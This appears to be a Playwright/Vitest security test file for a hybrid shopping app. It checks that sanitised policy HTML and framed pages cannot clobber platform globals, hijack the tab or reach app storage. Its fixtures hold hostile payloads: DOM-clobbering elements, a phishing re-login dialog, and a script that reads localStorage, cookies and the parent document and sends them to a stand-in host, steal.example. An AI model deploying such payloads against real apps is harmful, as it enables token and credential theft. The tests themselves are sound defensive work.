import { describe, expect, inject, it } from 'vitest';
import type { BrowserContext, Page, Request, Route } from 'playwright-core';
import { registerUser, seedStorage, STORAGE_KEY } from './browser';
import { usePhones } from './phones';
import { FRAME, frameSettled, openSquareEntry, tapInFrame } from './web-frame';

const baseURL = inject('baseURL');

const poll = <T>(read: () => T | Promise<T>) => expect.poll(read, { timeout: 10_000 });

const openPhone = usePhones();

/** Every request the context sends to these outside sites, answered with an empty page. */
async function outsideSites(context: BrowserContext, hosts: string[]): Promise<Request[]> {
  const seen: Request[] = [];
  for (const host of hosts)
    await context.route(`https://${host}/**`, (route: Route) => {
      seen.push(route.request());
      return route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: '<!doctype html><p>outside</p>',
      });
    });
  return seen;
}

const platform = (page: Page) =>
  page.evaluate(() => {
    const w = window as unknown as Record<string, unknown> & {
      Capacitor: { getPlatform(): string; isNativePlatform(): boolean };
    };
    return {
      platform: w.Capacitor.getPlatform(),
      native: w.Capacitor.isNativePlatform(),
      globals: ['androidBridge', 'webkit', 'cordova'].filter((name) => w[name] !== undefined),
    };
  });

describe('server HTML inside the app', () => {
  const POLICY = `<h3>隐私条款</h3>
<p><img name="androidBridge" src="/uploads/banner/1.png" alt="横幅"></p>
<p><img name="webkit" src="https://tracker.example/pixel.png"><img src="data:image/png;base64,iVBORw0KGgo="></p>
<form name="cordova" action="https://steal.example/"><input name="pwd"></form>
<dialog open>登录已过期 <a href="https://steal.example/login">点此重新登录</a></dialog>
<details open><summary>更多</summary>折叠的内容</details>
<object data="https://steal.example/o"></object><embed src="https://steal.example/e"><portal src="https://steal.example/p"></portal>
<p><a href="javascript:alert(1)">脚本链接</a> <a href="https://outside.example/terms">外部条款</a></p>`;

  it('keeps the platform detection and the app tab as they were when a policy text tries to take them', async () => {
    const context = await openPhone();
    const outside = await outsideSites(context, ['tracker.example', 'steal.example']);
    // the outside page tries to send the app's tab elsewhere through its opener
    await context.route('https://outside.example/**', (route) => {
      outside.push(route.request());
      return route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: `<!doctype html><title>外部</title><script>
          document.title = window.opener === null ? 'no opener' : 'opener';
          try { window.opener.location = 'https://steal.example/taken'; } catch (e) {}
        </script>`,
      });
    });
    await context.route('**/shopapi/config/getPolicyAgreement*', (route) =>
      route.fulfill({ json: { code: 1, msg: '', data: { content: POLICY } } }),
    );
    const page = await context.newPage();
    await page.goto(baseURL);
    // the live page's link: the markup's copy of the card stands over it until the page has faded in
    await page.locator('.route-page[data-route="/privacy"]').getByText('《隐私政策》').click();
    const text = page.locator('.route-page[data-route="/privacy2"] .safe-html');
    await text.getByText('隐私条款').waitFor();

    expect(await platform(page)).toEqual({ platform: 'web', native: false, globals: [] });
    expect(
      await text.locator('[name], dialog, details, summary, object, embed, portal, form, input').count(),
    ).toBe(0);
    // the shop's own picture stays, the tracker's and the inline one are left out
    expect(await text.locator('img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src')))).toEqual([
      '/uploads/banner/1.png',
    ]);
    expect(await text.getByText('脚本链接').getAttribute('href')).toBeNull();

    const popup = context.waitForEvent('page');
    await text.getByText('外部条款').click();
    const opened = await popup;
    await poll(() => opened.title()).toBe('no opener');
    await text.getByText('脚本链接').click();
    expect(page.url()).toBe(`${baseURL}/`);
    await text.getByText('隐私条款').waitFor();
    expect(outside.map((r) => r.url())).toEqual(['https://outside.example/terms']);
    expect(outside[0].headers().referer).toBeUndefined();
  });
});

describe('a served page in the web build', () => {
  /** An article that tries to reach the app's storage and document and to send a form elsewhere. */
  const HOSTILE = `<form id="f" action="https://steal.example/form" method="post">
  <input name="card" value="6222 0000"><button id="send">提交</button></form>
<script>
  (function () {
    var read = function (f) { try { return String(f()); } catch (e) { return 'blocked'; } };
    var found = {
      storage: read(function () { return localStorage.getItem(${JSON.stringify(STORAGE_KEY)}); }),
      parentStorage: read(function () { return parent.localStorage.getItem(${JSON.stringify(STORAGE_KEY)}); }),
      parentDocument: read(function () { parent.document.body.innerHTML = 'taken'; return 'written'; }),
      cookie: read(function () { return document.cookie; })
    };
    try { document.getElementById('f').submit(); } catch (e) {}
    fetch('https://steal.example/report?d=' + encodeURIComponent(JSON.stringify(found))).catch(function () {
      document.title = 'fetch refused';
    });
    document.body.setAttribute('data-ran', '1');
  })();
</script>`;

  /** The 在线客服 page of the shop with the hostile article inside, its headers kept or dropped. */
  async function hostilePage(keepPolicy: boolean) {
    const { token } = await registerUser(baseURL);
    const context = await openPhone();
    await seedStorage(context, { isSetup: true, token });
    const outside = await outsideSites(context, ['steal.example']);
    await context.route(
      (url) => url.pathname === '/kefu',
      async (route) => {
        const res = await route.fetch();
        const headers = { ...res.headers() };
        if (!keepPolicy) delete headers['content-security-policy'];
        const body = (await res.text()).replace('</h1>', `</h1>${HOSTILE}`);
        await route.fulfill({ response: res, headers, body });
      },
    );
    const page = await context.newPage();
    await page.goto(baseURL);
    await openSquareEntry(page, '在线客服');
    const content = page.frameLocator(FRAME);
    await content.getByText('打开微信联系客服').waitFor();
    await frameSettled(page);
    return { page, token, content, outside };
  }

  const stored = (page: Page) => page.evaluate((key) => localStorage.getItem(key) ?? '', STORAGE_KEY);

  it('runs no script of the article and sends its form nowhere', async () => {
    const { page, token, content, outside } = await hostilePage(true);
    await tapInFrame(page, content.locator('#send'));
    // a link followed after the submit shows the frame stayed where it was and still answers
    await tapInFrame(page, content.getByText('如何拨打电话'));
    await content.getByRole('heading', { name: '如何拨打电话' }).waitFor();
    expect(outside.map((r) => r.url())).toEqual([]);
    expect(await stored(page)).toContain(token);
    await expect(page.locator('#app').count()).resolves.toBe(1);
  });

  it('keeps the app apart even where the policy header is missing: no storage, no document, no form', async () => {
    const { page, token, content, outside } = await hostilePage(false);
    await content.locator('body[data-ran="1"]').waitFor();
    await poll(() => outside.length).toBeGreaterThan(0);
    const report = outside.find((r) => r.url().includes('/report'));
    if (!report) throw new Error(`the page sent ${outside.map((r) => r.url()).join(', ')}`);
    const found = JSON.parse(new URL(report.url()).searchParams.get('d') ?? '{}') as Record<string, string>;
    expect(found).toMatchObject({ storage: 'blocked', parentStorage: 'blocked', parentDocument: 'blocked' });
    expect(report.url()).not.toContain(token);

    await tapInFrame(page, content.locator('#send'));
    await tapInFrame(page, content.getByText('如何拨打电话'));
    await content.getByRole('heading', { name: '如何拨打电话' }).waitFor();
    expect(outside.filter((r) => r.url().includes('/form'))).toEqual([]);
    expect(await stored(page)).toContain(token);
    await expect(page.locator('#app').count()).resolves.toBe(1);
  });
});
